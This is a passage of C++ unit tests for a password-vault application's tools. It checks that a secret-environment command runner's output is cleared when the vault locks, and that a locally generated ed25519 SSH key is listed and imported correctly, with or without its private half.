    const VaultItem bundle = add(vm, VaultItemKind::envSecret, "api");
    vm.tools().setEnvRunnerItemID(bundle.id);
    vm.tools().setEnvRunnerCommand("sleep 30");
    vm.tools().runSecretEnvCommand();
    ASSERT_TRUE(vm.tools().isRunningEnvCommand());
    vm.session().lockVault(std::string("test"));
    EXPECT_TRUE(vm.tools().envRunnerOutput().empty());
    // The stopped run's result comes back after the lock and is dropped: the cleared console stays clear.
    vm.tools().waitForEnvCommand();
    ASSERT_TRUE(waitUntil([&] { return !vm.tools().isRunningEnvCommand(); }));
    for (int i = 0; i < 10; ++i) {
        QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    }
    EXPECT_TRUE(vm.tools().envRunnerOutput().empty()) << vm.tools().envRunnerOutput();
    EXPECT_FALSE(vm.tools().envRunnerLastExitCode());

    // A command that ends on its own just before a lock does not repaint the console either.
    unlock();
    vm.tools().setEnvRunnerItemID(bundle.id);
    vm.tools().setEnvRunnerCommand("echo late");
    vm.tools().runSecretEnvCommand();
    vm.tools().waitForEnvCommand();
    vm.session().lockVault(std::string("test"));
    for (int i = 0; i < 10; ++i) {
        QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    }
    EXPECT_TRUE(vm.tools().envRunnerOutput().empty()) << vm.tools().envRunnerOutput();
    EXPECT_FALSE(vm.tools().isRunningEnvCommand());
}

TEST_F(KeloStudioToolsTest, LocalKeysAreListedAndImported)
{
    KeloStudioViewModel& vm = openVault();
    const fs::path sshFolder = makeFolder("dot-ssh");
    VornProcessRequest request;
    request.executable = "/usr/bin/ssh-keygen";
    request.arguments = {"-q", "-t", "ed25519", "-N", "", "-C", "me@box", "-f", (sshFolder / "id_ed25519").string()};
    const VornProcessResult keygen = VornProcessRunner::run(request);
    ASSERT_EQ(keygen.exitCode, 0);
    KeloStudioToolPorts toolPorts;
    toolPorts.sshDirectory = sshFolder;
    vm.setToolPorts(toolPorts);

    vm.tools().refreshSSHStudio();
    ASSERT_TRUE(waitUntil([&] { return vm.tools().localSSHKeys().size() == 1; }));
    const LocalSSHKeyFile key = vm.tools().localSSHKeys().front();
    vm.tools().importLocalSSHKey(key);
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
    EXPECT_EQ(vm.context().toastMessage(), "Imported 'id_ed25519' into vault");
    const auto item = vm.items().selectedItem();
    ASSERT_TRUE(item);
    EXPECT_EQ(item->title, "id_ed25519");
    EXPECT_EQ(item->ssh->keyType, "ed25519");
    EXPECT_EQ(item->username, "me@box");
    EXPECT_EQ(item->ssh->privateKey, VornTestFiles::readText(sshFolder / "id_ed25519"));
    EXPECT_EQ(item->tags, (std::vector<std::string>{"ssh", "local"}));

    // Without its private half the item keeps only the public one.
    fs::remove(sshFolder / "id_ed25519");
    vm.context().setToastMessage(std::nullopt);
    vm.tools().importLocalSSHKey(key);
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
    ASSERT_TRUE(vm.items().selectedItem());
    EXPECT_EQ(vm.items().selectedItem()->ssh->privateKey, "");
    EXPECT_NE(vm.items().selectedItem()->id, item->id);
}

} // namespace
